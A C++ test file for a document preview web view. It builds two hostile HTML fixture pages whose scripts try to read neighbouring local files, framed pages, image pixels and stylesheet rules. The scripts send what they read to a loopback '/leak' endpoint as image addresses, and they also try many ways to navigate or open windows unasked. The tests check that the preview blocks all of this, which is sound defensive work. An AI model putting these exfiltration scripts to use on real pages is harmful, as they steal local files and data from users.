// A document written to read the files beside it and send them out, and to leave the preview on
// its own: on load, on a click on plain text, on a key and from a timer. Nothing but the images
// the page shows reaches the loopback server, no local file's text leaves, and nothing opens
// until the person activates a link, which then opens that link's address only.
#include "WebViewFixture.h"

#include "LoopbackHttpServer.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QTest>

using namespace penwick;
using namespace penwick::test;

namespace {

const char kSecret[] = "SIBLINGSECRET41";

void writeFile(const QString& path, const QByteArray& bytes)
{
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly)) << path.toStdString();
    file.write(bytes);
}

QString hostilePage(const QUrl& server)
{
    QString s = server.toString();
    while (s.endsWith(QLatin1Char('/')))
        s.chop(1);
    const QString ws = QStringLiteral("ws://%1:%2").arg(server.host()).arg(server.port());
    return QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="UTF-8">
<meta http-equiv="refresh" content="0;url=%1/refresh">
<link rel="prefetch" href="%1/prefetch"><link rel="prerender" href="%1/prerender">
</head><body>
<p id="plain">Plain text to click on.</p>
<p><a id="link" href="%1/link" ping="%1/ping">a link</a></p>
<iframe name="sink" id="sink"></iframe>
<form id="form" method="post" action="%1/form" target="sink"><input name="q" value="1"></form>
<iframe id="frametxt" src="notes.txt"></iframe><iframe id="framesub" src="sub/deep.txt"></iframe>
<object id="object" data="notes.txt" type="text/plain"></object>
<script>
window.tries = 0; window.ticks = 0;
function leak(what, data) { new Image().src = '%1/leak?' + encodeURIComponent(what + ':' + data); }
function attempt(tag) {
  tries++;
  fetch('%1/fetch-' + tag).catch(function () {});
  try { navigator.sendBeacon('%1/beacon-' + tag, 'x'); } catch (e) {}
  try { new WebSocket('%2/ws-' + tag); } catch (e) {}
  try { new EventSource('%1/events-' + tag); } catch (e) {}
  try { var x = new XMLHttpRequest(); x.open('GET', '%1/xhr-' + tag); x.send(); } catch (e) {}
  fetch('notes.txt').then(function (r) { return r.text(); }).then(function (t) { leak('fetch', t); }, function () {});
  try { var y = new XMLHttpRequest(); y.onload = function () { leak('xhr', y.responseText); }; y.open('GET', 'sub/deep.txt'); y.send(); } catch (e) {}
  import('./data.json', { assert: { type: 'json' } }).then(function (m) { leak('json', JSON.stringify(m.default)); }, function () {});
  try { leak('frame', document.getElementById('frametxt').contentDocument.body.textContent); } catch (e) {}
  try { leak('frame', document.getElementById('framesub').contentDocument.body.textContent); } catch (e) {}
  try { leak('object', document.getElementById('object').contentDocument.body.textContent); } catch (e) {}
  try { document.getElementById('form').requestSubmit(); } catch (e) {}
  try { HTMLFormElement.prototype.submit.call(document.getElementById('form')); } catch (e) {}
  try { document.getElementById('link').click(); } catch (e) {}
  try { window.open('%1/open-' + tag); } catch (e) {}
  try { location.href = '%1/location-' + tag; } catch (e) {}
}
window.addEventListener('load', function () { attempt('load'); });
document.addEventListener('mousedown', function () { attempt('mousedown'); });
document.addEventListener('keydown', function () { attempt('keydown'); });
document.addEventListener('click', function (e) {
  if (e.target.id === 'link') return;
  attempt('click');
  var timer = setInterval(function () {
    if (++ticks >= 5) clearInterval(timer);
    try { window.open('%1/interval'); } catch (e) {}
    try { location.href = '%1/interval'; } catch (e) {}
  }, 50);
});
</script></body></html>)")
        .arg(s, ws);
}

} // namespace

TEST_F(WebViewTest, AHostileDocumentReadsNothingBesideItSendsNothingAndOpensOnlyTheLinkThePersonActivates)
{
    const QString folder = temporaryFolder();
    writeFile(folder + QStringLiteral("/notes.txt"), kSecret);
    ASSERT_TRUE(QDir().mkpath(folder + QStringLiteral("/sub")));
    writeFile(folder + QStringLiteral("/sub/deep.txt"), kSecret);
    writeFile(folder + QStringLiteral("/data.json"), QByteArray("{\"k\":\"") + kSecret + "\"}");
    LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    // the preview's policy: what the person activates opens outside, the page stays
    view->setNavigationPolicy([this](const platform::NavigationRequest& request) {
        view->openExternally(request.url);
        return false;
    });

    ASSERT_TRUE(loadHtml(hostilePage(server.url()), folderUrl(folder)));
    ASSERT_TRUE(waitFor(QStringLiteral("window.tries >= 1")));
    click(QStringLiteral("plain"));
    ASSERT_TRUE(waitFor(QStringLiteral("window.ticks >= 5")));
    QWidget* target = view->focusProxy() ? view->focusProxy() : view.get();
    QTest::keyClick(target, Qt::Key_PageDown);
    ASSERT_TRUE(waitFor(QStringLiteral("window.tries >= 4"))) << eval(QStringLiteral("tries")).toInt();
    // a marker sent the one way left open (an image), after everything else was tried
    eval(QStringLiteral("new Image().src = '%1'; 0").arg(server.url(QStringLiteral("/done")).toString()));
    ASSERT_TRUE(waitUntil([&] { return server.requestCount(QStringLiteral("/done")) >= 1; })) << [&] {
        std::string all = view->page()->url().toString().toStdString();
        for (const LoopbackHttpServer::Request& request : server.requests())
            all += ' ' + request.target.toStdString();
        return all;
    }();

    EXPECT_TRUE(opened.isEmpty()) << opened.first().toString().toStdString();
    EXPECT_EQ(view->page()->url().scheme(), QStringLiteral("pwpage")) << "the page stays";
    for (const LoopbackHttpServer::Request& request : server.requests()) {
        const QString sent = QUrl::fromPercentEncoding(request.target);
        EXPECT_TRUE(sent.startsWith(QStringLiteral("/leak?")) || sent == QStringLiteral("/done")) << sent.toStdString();
        EXPECT_FALSE(sent.contains(QLatin1String(kSecret))) << sent.toStdString();
    }

    // the person clicks the link: its address opens, and nothing else
    click(QStringLiteral("link"));
    ASSERT_TRUE(waitUntil([&] { return !opened.isEmpty(); }, 120000));
    for (const QUrl& url : std::as_const(opened))
        EXPECT_EQ(url, server.url(QStringLiteral("/link")));
    EXPECT_EQ(server.requestCount(QStringLiteral("/ping")), 0);
}

namespace {

const QColor kShownColour(10, 20, 30);
const QColor kSiblingColour(40, 50, 60);
const char kShownRule[] = "SHOWNRULE52";
const char kSiblingRule[] = "SIBLINGRULE63";
const char kFramedText[] = "FRAMEDTEXT74";

// A document that shows one picture, one style sheet and one HTML page (in a frame) of its
// folder, takes in another picture, sheet and frame of that page that its markup does not name,
// and tries every way to read the pixels, the rules and the text of them all, sending what it
// gets out as the address of a remote image.
QString readingBackPage(const QUrl& server)
{
    QString s = server.toString();
    while (s.endsWith(QLatin1Char('/')))
        s.chop(1);
    return QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="UTF-8">
<link id="shownsheet" rel="stylesheet" href="shown.css">
<style id="importing">@import url("sibling.css");</style>
</head><body>
<p id="plain" class="%2">Plain text to click on.</p><p id="other" class="%3">Another paragraph.</p>
<img id="shown" src="shown.png"><iframe id="frame" src="framed.html"></iframe>
<script>
window.leaks = 0; window.landed = 0; window.pending = 0; window.rounds = 0;
function leak(what, data) {
  leaks++;
  var i = new Image();
  i.onload = i.onerror = function () { landed++; };
  i.src = '%1/leak?' + encodeURIComponent(what + ':' + data);
}
function later(what, promise) {
  pending++;
  Promise.resolve(promise).then(function (data) { leak(what, data); }, function () {}).finally(function () { pending--; });
}
function asDataUrl(blob) {
  return new Promise(function (done, fail) { var r = new FileReader(); r.onload = function () { done(r.result); }; r.onerror = fail; r.readAsDataURL(blob); });
}
function bytes(list) { return Array.prototype.join.call(list, ','); }
function canvasWith(img) {
  var c = document.createElement('canvas'); c.width = 2; c.height = 2;
  c.getContext('2d').drawImage(img, 0, 0);
  return c;
}
function readPixels(tag, img) {
  try { leak('getImageData-' + tag, bytes(canvasWith(img).getContext('2d').getImageData(0, 0, 1, 1).data)); } catch (e) {}
  try { leak('toDataURL-' + tag, canvasWith(img).toDataURL()); } catch (e) {}
  try { var c = canvasWith(img); later('toBlob-' + tag, new Promise(function (done, fail) {
          try { c.toBlob(function (b) { if (b) done(asDataUrl(b)); else fail(); }); } catch (e) { fail(e); } })); } catch (e) {}
  later('bitmap-' + tag, createImageBitmap(img).then(function (bitmap) {
    var o = new OffscreenCanvas(2, 2), x = o.getContext('2d');
    x.drawImage(bitmap, 0, 0);
    try { leak('offscreen-' + tag, bytes(x.getImageData(0, 0, 1, 1).data)); } catch (e) {}
    return o.convertToBlob().then(asDataUrl);
  }));
  try {
    var g = document.createElement('canvas').getContext('webgl');
    if (g) {
      var t = g.createTexture(); g.bindTexture(g.TEXTURE_2D, t);
      g.texImage2D(g.TEXTURE_2D, 0, g.RGBA, g.RGBA, g.UNSIGNED_BYTE, img);
      var f = g.createFramebuffer(); g.bindFramebuffer(g.FRAMEBUFFER, f);
      g.framebufferTexture2D(g.FRAMEBUFFER, g.COLOR_ATTACHMENT0, g.TEXTURE_2D, t, 0);
      var out = new Uint8Array(4); g.readPixels(0, 0, 1, 1, g.RGBA, g.UNSIGNED_BYTE, out);
      leak('webgl-' + tag, bytes(out));
    }
  } catch (e) {}
  try {
    if (typeof VideoFrame !== 'undefined') {
      var v = new VideoFrame(img, { timestamp: 0 }), b = new Uint8Array(v.allocationSize());
      later('videoframe-' + tag, v.copyTo(b).then(function () { return bytes(b.slice(0, 4)); }));
    }
  } catch (e) {}
}
function rules(sheet) {
  var out = [];
  Array.prototype.forEach.call(sheet.cssRules, function (r) { out.push(r.cssText); if (r.styleSheet) out.push(rules(r.styleSheet)); });
  return out.join(' ');
}
function readRules(tag) {
  for (var i = 0; i < document.styleSheets.length; i++)
    try { leak('cssRules-' + tag + i, rules(document.styleSheets[i])); } catch (e) {}
  try { leak('rules-' + tag, Array.prototype.map.call(document.getElementById('shownsheet').sheet.rules, function (r) { return r.cssText; }).join(' ')); } catch (e) {}
  try { leak('import-' + tag, rules(document.getElementById('importing').sheet.cssRules[0].styleSheet)); } catch (e) {}
}
function readFrame(what, frame) {
  try { leak(what, frame.contentDocument.body.textContent); } catch (e) {}
  try { leak(what, frame.contentWindow.document.documentElement.outerHTML); } catch (e) {}
}
function readAll(tag) {
  pending++;
  readFrame('frame-' + tag, document.getElementById('frame'));
  var added = document.createElement('iframe');
  pending++;
  added.onload = function () { window.framesLoaded = (window.framesLoaded || 0) + 1; readFrame('addedframe-' + tag, added); pending--; };
  added.src = 'framed.html';
  document.body.appendChild(added);
  readPixels('shown-' + tag, document.getElementById('shown'));
  readRules(tag);
  var sibling = new Image();
  pending++;
  sibling.onload = function () { window.siblingWidth = sibling.naturalWidth; readPixels('sibling-' + tag, sibling); pending--; };
  sibling.onerror = function () { pending--; };
  sibling.src = 'sibling.png';
  var link = document.createElement('link');
  link.rel = 'stylesheet'; link.href = 'sibling.css';
  pending++;
  link.onload = function () { try { leak('added-' + tag, rules(link.sheet)); } catch (e) {} pending--; };
  link.onerror = function () { pending--; };
  document.head.appendChild(link);
  pending--;
  rounds++;
}
window.addEventListener('load', function () { readAll('load'); });
document.addEventListener('click', function () { readAll('click'); });
</script></body></html>)")
        .arg(s, QLatin1String(kShownRule), QLatin1String(kSiblingRule));
}

// Whether `data` (a leaked text: numbers, or a picture as a data: address) holds a pixel of `colour`.
bool holdsColour(const QString& data, const QColor& colour)
{
    const QString rgb = QStringLiteral("%1,%2,%3").arg(colour.red()).arg(colour.green()).arg(colour.blue());
    const QString bgr = QStringLiteral("%3,%2,%1").arg(colour.red()).arg(colour.green()).arg(colour.blue());
    if (data.contains(rgb) || data.contains(bgr))
        return true;
    const qsizetype picture = data.indexOf(QLatin1String("data:image/"));
    const qsizetype comma = picture < 0 ? -1 : data.indexOf(QLatin1Char(','), picture);
    if (comma < 0)
        return false;
    const QImage image = QImage::fromData(QByteArray::fromBase64(data.mid(comma + 1).toLatin1()));
    for (int y = 0; y < image.height(); ++y) {
        for (int x = 0; x < image.width(); ++x) {
            if (image.pixelColor(x, y).rgb() == colour.rgb())
                return true;
        }
    }
    return false;
}

} // namespace

TEST_F(WebViewTest, AHostileDocumentReadsBackNoPixelOfAPictureNoRuleOfAStyleSheetAndNoTextOfAFramedPage)
{
    const QString folder = temporaryFolder();
    for (const auto& [name, colour] : { std::pair(QStringLiteral("shown.png"), kShownColour), std::pair(QStringLiteral("sibling.png"), kSiblingColour) }) {
        QImage image(4, 4, QImage::Format_RGB32);
        image.fill(colour);
        ASSERT_TRUE(image.save(folder + QLatin1Char('/') + name, "PNG"));
    }
    writeFile(folder + QStringLiteral("/shown.css"), QByteArray(".") + kShownRule + " { color: rgb(1, 2, 3) }");
    writeFile(folder + QStringLiteral("/sibling.css"), QByteArray(".") + kSiblingRule + " { color: rgb(4, 5, 6) }");
    writeFile(folder + QStringLiteral("/framed.html"), QByteArray("<html><body><p>") + kFramedText + "</p><img src=\"shown.png\"></body></html>");
    LoopbackHttpServer server;
    ASSERT_TRUE(server.isListening());
    view->setNavigationPolicy([](const platform::NavigationRequest&) { return false; });

    ASSERT_TRUE(loadHtml(readingBackPage(server.url()), folderUrl(folder)));
    ASSERT_TRUE(waitFor(QStringLiteral("window.rounds >= 1 && pending === 0 && landed === leaks"))) << eval(QStringLiteral("pending")).toInt();
    click(QStringLiteral("plain"));
    ASSERT_TRUE(waitFor(QStringLiteral("window.rounds >= 2 && pending === 0 && landed === leaks"))) << eval(QStringLiteral("pending")).toInt();

    // what the document shows, shows: the picture, its sheet, the sheets it takes in
    EXPECT_EQ(eval(QStringLiteral("document.getElementById('shown').naturalWidth")).toInt(), 4);
    EXPECT_EQ(eval(QStringLiteral("window.siblingWidth")).toInt(), 4);
    EXPECT_EQ(eval(QStringLiteral("window.framesLoaded")).toInt(), 2);
    for (const char* id : { "plain", "other" }) {
        EXPECT_EQ(eval(QStringLiteral("getComputedStyle(document.getElementById('%1')).color").arg(QLatin1String(id))).toString(),
            QString::fromLatin1(id == std::string("plain") ? "rgb(1, 2, 3)" : "rgb(4, 5, 6)"));
    }
    EXPECT_EQ(eval(QStringLiteral("leaks")).toInt(), server.requestCount(QStringLiteral("/leak")));
    for (const LoopbackHttpServer::Request& request : server.requests()) {
        const QString sent = QUrl::fromPercentEncoding(request.target);
        EXPECT_FALSE(holdsColour(sent, kShownColour)) << sent.toStdString();
        EXPECT_FALSE(holdsColour(sent, kSiblingColour)) << sent.toStdString();
        EXPECT_FALSE(sent.contains(QLatin1String(kShownRule))) << sent.toStdString();
        EXPECT_FALSE(sent.contains(QLatin1String(kSiblingRule))) << sent.toStdString();
        EXPECT_FALSE(sent.contains(QLatin1String(kFramedText))) << sent.toStdString();
    }
}
